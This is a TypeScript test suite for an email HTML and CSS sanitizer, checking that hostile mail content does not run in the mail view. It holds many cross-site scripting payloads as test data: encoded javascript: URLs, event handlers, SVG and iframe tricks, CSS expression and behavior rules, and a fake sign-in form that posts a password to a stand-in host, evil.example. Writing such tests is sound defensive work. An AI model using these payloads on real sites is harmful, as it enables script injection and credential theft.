// Hostile mails through the cleaner and into the page the body view loads, run in a DOM with
// scripts on (and no Content-Security-Policy, so the cleaner alone is tried): nothing of the
// sender's runs, every link left is one the view may follow, and the page's own height script
// still reports.
import { JSDOM, VirtualConsole } from 'jsdom';
import { TEXT_PAGE, textPageNavigation } from '../../platform/webViewRules';
import { hostileMails } from './hostileMail';
import { cleanMailHtml } from './mailCleaner';
import { isHarmlessCss } from './mailCss';
import { MAIL_CHANNEL, mailPage } from './mailPage';

type Shown = { window: JSDOM['window']; document: Document; posted: string[]; ran: string[] };

/** The mail's page loaded and settled, with every element poked as a reader would. */
async function show(mail: string): Promise<Shown> {
  const posted: string[] = [];
  const ran: string[] = [];
  const dom = new JSDOM(mailPage(cleanMailHtml(mail), 'n0nce'), {
    runScripts: 'dangerously',
    // jsdom says what it cannot do (navigation); that is no fault of the page
    virtualConsole: new VirtualConsole(),
    beforeParse(window) {
      const w = window as unknown as Record<string, unknown>;
      // what the view's channel script gives the page; what the sender's code would call
      w[MAIL_CHANNEL] = { postMessage: (m: unknown) => posted.push(String(m)) };
      w.pwn = (what: string) => ran.push(what);
    },
  });
  await new Promise<void>((done) => {
    if (dom.window.document.readyState === 'complete') done();
    else dom.window.addEventListener('load', () => done());
  });
  // handlers that might have survived run on their events
  for (const el of Array.from(dom.window.document.querySelectorAll('*'))) {
    for (const type of ['click', 'mouseover', 'focus', 'error', 'load', 'animationstart']) el.dispatchEvent(new dom.window.Event(type));
  }
  await new Promise((r) => setTimeout(r, 0));
  return { window: dom.window, document: dom.window.document, posted, ran };
}

/** What the view does with every link and picture the page still holds. */
function checkLeftovers({ document }: Shown) {
  const scripts = Array.from(document.querySelectorAll('script'));
  expect(scripts.map((s) => s.getAttribute('nonce'))).toEqual(['n0nce']);
  expect(document.querySelectorAll('iframe, frame, object, embed, meta[http-equiv="refresh"], form, input, button, base, link, svg, math').length).toBe(0);
  for (const el of Array.from(document.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) expect(attr.name).not.toMatch(/^on/i);
  }
  for (const a of Array.from(document.querySelectorAll('[href]'))) {
    const href = a.getAttribute('href') ?? '';
    const verdict = href.startsWith('#') ? 'load' : textPageNavigation(href, TEXT_PAGE, true);
    expect([href, verdict]).not.toEqual([href, 'block']);
  }
  for (const img of Array.from(document.querySelectorAll('[src]'))) expect(img.getAttribute('src')).toMatch(/^(https?:\/\/|data:image\/)/i);
}

describe('a hostile mail shows without anything of the sender’s running', () => {
  it.each([
    ['a script', '<p>Hi</p><script>pwn("script")</script>'],
    ['a script in capitals with a source', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><SCRIPT>pwn("caps")</SCRIPT>'],
    ['a script posting on the channel', `<script>window.${MAIL_CHANNEL}.postMessage("9999")</script>`],
    ['a script left open', '<p>x</p><script>pwn("open")'],
    ['a script split by a nested tag', '<scr<script>ipt>pwn("split")</script>'],
    ['an iframe with a page of its own', '<iframe srcdoc="<script>parent.pwn(\'srcdoc\')</script>"></iframe>'],
    ['an iframe of a script address', '<iframe src="javascript:parent.pwn(\'frame\')"></iframe>'],
    ['an object and an embed', '<object data="javascript:pwn(\'object\')"><param name="x"></object><embed src="javascript:pwn(\'embed\')">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:pwn(\'refresh\')"><meta http-equiv="Refresh" content="0; url=https://evil.example">'],
    ['an image error handler', '<img src="x" onerror="pwn(\'onerror\')">'],
    ['handlers in several spellings', '<div ONCLICK="pwn(\'caps\')">a</div><b/onmouseover="pwn(\'slash\')">b</b><p onclick = "pwn(\'spaced\')">c</p><i onfocus=pwn(\'bare\') autofocus tabindex=0>d</i>'],
    ['a handler named with a control character', '<div on\u0000click="pwn(\'nul\')">a</div>'],
    ['a body onload', '<body onload="pwn(\'body\')"><p>x</p></body>'],
    ['an SVG with a script', '<svg><script>pwn("svg")</script><a xlink:href="javascript:pwn(\'svg-link\')"><text>x</text></a></svg>'],
    ['a self-closed SVG with a handler', '<svg onload="pwn(\'svg-onload\')"/><p>after</p>'],
    ['a MathML link', '<math><mtext><a href="javascript:pwn(\'math\')">x</a></mtext></math>'],
    ['a noscript that hides a tag in an attribute', '<noscript><p title="</noscript><img src=x onerror=pwn(\'noscript\')>"></noscript>'],
    ['a style that hides a tag in an attribute', '<style><img src="</style><img src=x onerror=pwn(\'style-break\')>"></style>'],
    ['a template', '<template><img src=x onerror="pwn(\'template\')"></template>'],
    ['a form posting elsewhere', '<form action="https://evil.example/collect" method="post"><input name="password" type="password"><button formaction="javascript:pwn(\'form\')">Sign in</button></form>'],
    ['a base and a style sheet of the sender', '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><a href="/relative">r</a>'],
    ['named elements that would stand in for the page’s own', '<img name="documentElement" src="https://logistics.example/a.png"><form name="getElementsByTagName"></form><div id="addEventListener"></div><div id="EventTarget"></div>'],
    ['a comment that ends early for a browser', '<!-- --!><script>pwn("comment")</script> -->'],
  ])('%s', async (_name, mail) => {
    const shown = await show(mail);
    expect(shown.ran).toEqual([]);
    // only the page's own height reports arrive
    expect(shown.posted.length).toBeGreaterThan(0);
    for (const m of shown.posted) expect(m).toMatch(/^\d+$/);
    expect(shown.posted).not.toContain('9999');
    checkLeftovers(shown);
  });
});

describe('links and pictures', () => {
  it.each([
    ['javascript:pwn(1)'],
    ['JaVaScRiPt:pwn(1)'],
    [' javascript:pwn(1)'],
    ['jav&#x09;ascript:pwn(1)'],
    ['jav&Tab;ascript:pwn(1)'],
    ['java&#x0A;script:pwn(1)'],
    ['&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:pwn(1)'],
    ['javascript&colon;pwn(1)'],
    ['\u0001javascript:pwn(1)'],
    ['vbscript:msgbox(1)'],
    ['data:text/html,<script>pwn(1)</script>'],
    ['DATA:text/html;base64,PHNjcmlwdD5wd24oMSk8L3NjcmlwdD4='],
    ['d&#97;ta:text/html,x'],
    ['data:image/svg+xml,<svg onload=pwn(1)>'],
    ['intent://scan/#Intent;scheme=zxing;end'],
    ['file:///sdcard/x.html'],
    ['/relative/path'],
  ])('drops the link %s', (href) => {
    expect(cleanMailHtml(`<a href="${href}">Unsubscribe</a>`)).toBe('<a>Unsubscribe</a>');
  });

  it.each([
    ['https://logistics.example/report/11?week=11&amp;y=2025', 'https://logistics.example/report/11?week=11&amp;y=2025'],
    ['HTTP://Example.com/', 'HTTP://Example.com/'],
    ['  https://example.com/a b  ', 'https://example.com/a%20b'],
    ['mailto:khalid@gulf-logistics.example', 'mailto:khalid@gulf-logistics.example'],
    ['tel:+966115550101', 'tel:+966115550101'],
    ['#totals', '#totals'],
  ])('keeps the link %s', (href, kept) => {
    expect(cleanMailHtml(`<a href="${href}" target="_blank" rel="noopener">x</a>`)).toBe(`<a href="${kept}">x</a>`);
  });

  it.each([
    ['https://logistics.example/pixel.gif', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['cid:part1@mail', false],
    ['javascript:pwn(1)', false],
    ['data:text/html,x', false],
  ])('an image from %s is kept: %s', (src, kept) => {
    expect(cleanMailHtml(`<img src="${src}" alt="logo" width="10">`)).toBe(kept ? `<img src="${src}" alt="logo" width="10">` : '<img alt="logo" width="10">');
  });
});

describe('styles', () => {
  it.each([
    ['expression()', 'width: expression(pwn(1))'],
    ['an escaped expression', 'width: e\\78 pression(pwn(1))'],
    ['a url() of a script', 'background: url(javascript:pwn(1))'],
    ['an expression split by a comment', 'width: expr/**/ession(pwn(1))'],
    ['a quoted url() of a script', "background: url('JavaScript:pwn(1)')"],
    ['a binding', '-moz-binding: url(https://evil.example/x.xml#x)'],
    ['a url() of a page', 'background-image: url(data:text/html,x)'],
  ])('drops a style attribute with %s', (_name, css) => {
    expect(isHarmlessCss(css)).toBe(false);
    expect(cleanMailHtml(`<p style="${css}" dir="auto">x</p>`)).toBe('<p dir="auto">x</p>');
  });

  it.each([
    ['a relative url()', 'background: url(/web/session/logout)'],
    ['a quoted relative url()', 'background-image: url("../logout")'],
    ['an address without a scheme', 'background: url(//evil.example/p.gif)'],
    ['a picture of the mail’s parts', 'background: url(cid:part1@mail)'],
    ['an empty url()', 'background: url()'],
    ['a string taken as an address', 'background-image: image-set("/web/session/logout" 1x)'],
    ['a behaviour', 'behavior: url(https://evil.example/x.htc)'],
    ['an escaped behaviour', '\\62 ehavior: url(https://evil.example/x.htc)'],
  ])('drops the declaration with %s and keeps the others', (_name, css) => {
    expect(isHarmlessCss(css)).toBe(false);
    expect(cleanMailHtml(`<p style="color:red;${css.replace(/"/g, '&quot;')};font-weight:bold">x</p>`)).toBe('<p style="color:red;font-weight:bold">x</p>');
    expect(cleanMailHtml(`<style>p{color:red;${css};font-weight:bold}</style>`)).toBe('<style>p{color:red;font-weight:bold}</style>');
  });

  it.each([
    ['a smooth scroll', 'scroll-behavior:smooth'],
    ['an overscroll rule', 'overscroll-behavior:contain'],
    ['a picture of the web', 'background:url(https://x.example/a.png) no-repeat'],
    ['a quoted one', "background-image:url('http://x.example/a.png')"],
    ['a picture of the mail itself', 'background:url(data:image/png;base64,iVBORw0KGgo=)'],
    ['a font stack with a quoted name', 'font-family:"Segoe UI",Arial,sans-serif'],
    ['a ";" inside a quoted text', 'content:"a;b"'],
  ])('keeps %s', (_name, css) => {
    expect(isHarmlessCss(css)).toBe(true);
    expect(cleanMailHtml(`<p style="${css.replace(/"/g, '&quot;')}">x</p>`)).toBe(`<p style="${css.replace(/"/g, '&quot;')}">x</p>`);
    expect(cleanMailHtml(`<style>p{${css}}</style>`)).toBe(`<style>p{${css}}</style>`);
  });

  it('removes from a style element only the harmful rule, statement or declaration', () => {
    // the import goes, the newsletter's rules stay
    expect(cleanMailHtml('<style>@import url(https://evil.example/x.css); p{color:red}</style><p>x</p>')).toBe('<style> p{color:red}</style><p>x</p>');
    expect(cleanMailHtml('<style>@namespace x url(https://x.example/ns);b{color:red}</style>')).toBe('<style>b{color:red}</style>');
    // a rule left empty goes with its last declaration
    expect(cleanMailHtml('<style>body{background:url("javascript:pwn(1)")}i{color:red}</style>')).toBe('<style>i{color:red}</style>');
    // a rule that would only read as a script once a tag inside it is gone
    expect(cleanMailHtml('<style>p{background:url(java<b>script:pwn(1))}</style>')).toBe('<style></style>');
    // a media query keeps its rules, less the harmful ones
    expect(cleanMailHtml('<style>@media (max-width:600px){.c{width:100%!important;behavior:url(x.htc)}.d{display:none}}</style>')).toBe(
      '<style>@media (max-width:600px){.c{width:100%!important;}.d{display:none}}</style>',
    );
    // the HTML comment marks around a mail's style mean nothing to CSS: they go, the rules stay
    expect(cleanMailHtml('<style><!-- p{color:red} --></style>')).toBe('<style>  p{color:red}  </style>');
    expect(cleanMailHtml('<style type="text/css">.kpi > b{color:#16a34a;background:url(https://x.example/a.png)}</style>')).toBe(
      '<style>.kpi > b{color:#16a34a;background:url(https://x.example/a.png)}</style>',
    );
  });

  it('reads comments, escapes, strings and brackets as a browser does, so nothing harmful hides across a cut', () => {
    for (const css of [
      'p{width:e/*;*/xpression(pwn(1))}',
      'p{color:red;x:"\\";behavior:url(x.htc)}',
      'p{background:url(https://x.example/a.png?a=1;b=javascript:pwn(1))}',
      'p{color:red}\\}behavior:url(x.htc)',
      `p{x:${'{'.repeat(5000)}expression(pwn(1))${'}'.repeat(5000)}}`,
    ]) {
      const out = cleanMailHtml(`<style>${css}</style>`);
      expect([css, /expression|behavior|javascript/i.test(out.replace(/\s/g, ''))]).toEqual([css, false]);
    }
  });

  it('closes a style left open, so the page’s own script still runs', async () => {
    expect(cleanMailHtml('<p>x</p><style>p{color:red}')).toBe('<p>x</p><style>p{color:red}</style>');
    const shown = await show('<style>p{color:red}');
    expect(shown.posted.length).toBeGreaterThan(0);
  });

  it('reports the height again on the page’s own events, whatever the mail names', async () => {
    const shown = await show('<p id="addEventListener">x</p><img id="load"><img id="ResizeObserver">');
    const before = shown.posted.length;
    shown.window.dispatchEvent(new shown.window.Event('load'));
    expect(shown.posted.length).toBe(before + 1);
  });

  it('keeps a "<" inside a style from ending it', () => {
    expect(cleanMailHtml('<style>p:after{content:"a<b"}</style>')).toBe('<style>p:after{content:"a\\3c b"}</style>');
  });
});

describe('what a mail looks like stays', () => {
  it('keeps text, tables, images, directions and presentational attributes', () => {
    const mail =
      '<html><head><title>Report</title><meta charset="x"></head><body bgcolor="#eee">' +
      '<h2 class="t">Week 11</h2><p style="color:#16a34a;font-weight:bold">On-time: 96 %</p>' +
      '<table border="1" cellpadding="4" width="900"><tr><th colspan="2" align="left">Item</th></tr><tr><td bgcolor="#fff">a &amp; b</td><td>1 &lt; 2</td></tr></table>' +
      '<div dir="rtl"><b>مرحباً</b> <font color="red" face="Arial">x</font></div><pre>a\tb</pre><ul><li>one</li></ul></body></html>';
    expect(cleanMailHtml(mail)).toBe(
      '<h2 class="t">Week 11</h2><p style="color:#16a34a;font-weight:bold">On-time: 96 %</p>' +
        '<table border="1" cellpadding="4" width="900"><tr><th colspan="2" align="left">Item</th></tr><tr><td bgcolor="#fff">a &amp; b</td><td>1 &lt; 2</td></tr></table>' +
        '<div dir="rtl"><b>مرحباً</b> <font color="red" face="Arial">x</font></div><pre>a\tb</pre><ul><li>one</li></ul>',
    );
  });

  it('writes attribute values back escaped, so none can end its attribute', () => {
    expect(cleanMailHtml('<p title="&quot; onclick=&quot;pwn(1)">x</p>')).toBe('<p title="&quot; onclick=&quot;pwn(1)">x</p>');
    expect(cleanMailHtml('<img alt="<b>" src="https://x.example/a.png">')).toBe('<img alt="&lt;b&gt;" src="https://x.example/a.png">');
  });

  it('gives an empty text for an empty mail, and the page is still whole', async () => {
    expect(cleanMailHtml('')).toBe('');
    const shown = await show('');
    expect(shown.document.body.getAttribute('dir')).toBe('auto');
    expect(shown.posted.length).toBeGreaterThan(0);
  });
});

describe('an element removed takes only itself', () => {
  it.each(['area', 'base', 'embed', 'frame', 'input', 'keygen', 'link', 'meta', 'param', 'source', 'track'])('the text after a <%s> stays', (tag) => {
    expect(cleanMailHtml(`<p>a</p><${tag} src="x.swf" href="x"><p>b</p>`)).toBe('<p>a</p><p>b</p>');
    expect(cleanMailHtml(`<p>a</p><${tag.toUpperCase()}/><p>b</p>`)).toBe('<p>a</p><p>b</p>');
  });

  it('drops the content of elements that are never text, nested or not, and keeps what follows', () => {
    expect(cleanMailHtml('<p>a</p><object data="x"><object><param name="y">z</object>w</object><p>b</p>')).toBe('<p>a</p><p>b</p>');
    expect(cleanMailHtml('<p>a</p><svg><svg/><g><svg></svg></g></svg><p>b</p>')).toBe('<p>a</p><p>b</p>');
    expect(cleanMailHtml('<p>a</p><textarea><p>x</textarea ><title>t</TITLE><p>b</p>')).toBe('<p>a</p><p>b</p>');
  });
});

describe('addresses a mail cannot mean', () => {
  it('drops relative picture sources and backgrounds, keeps absolute ones', () => {
    expect(cleanMailHtml('<img src="/web/image/1" alt="a"><img src="logo.png"><img src="//x.example/a.png"><img src="https://x.example/a.png">')).toBe(
      '<img alt="a"><img><img><img src="https://x.example/a.png">',
    );
    expect(cleanMailHtml('<table background="/web/session/logout"><tr><td background="https://x.example/b.png">x</td></tr></table>')).toBe(
      '<table><tr><td background="https://x.example/b.png">x</td></tr></table>',
    );
  });
});

describe('time in proportion to the mail', () => {
  // each shape about 1 MB; the bound only catches a cleaner that hangs
  it.each(hostileMails())('%s', (_name, mail) => {
    const started = Date.now();
    cleanMailHtml(mail);
    expect(Date.now() - started).toBeLessThan(5000);
  });
});
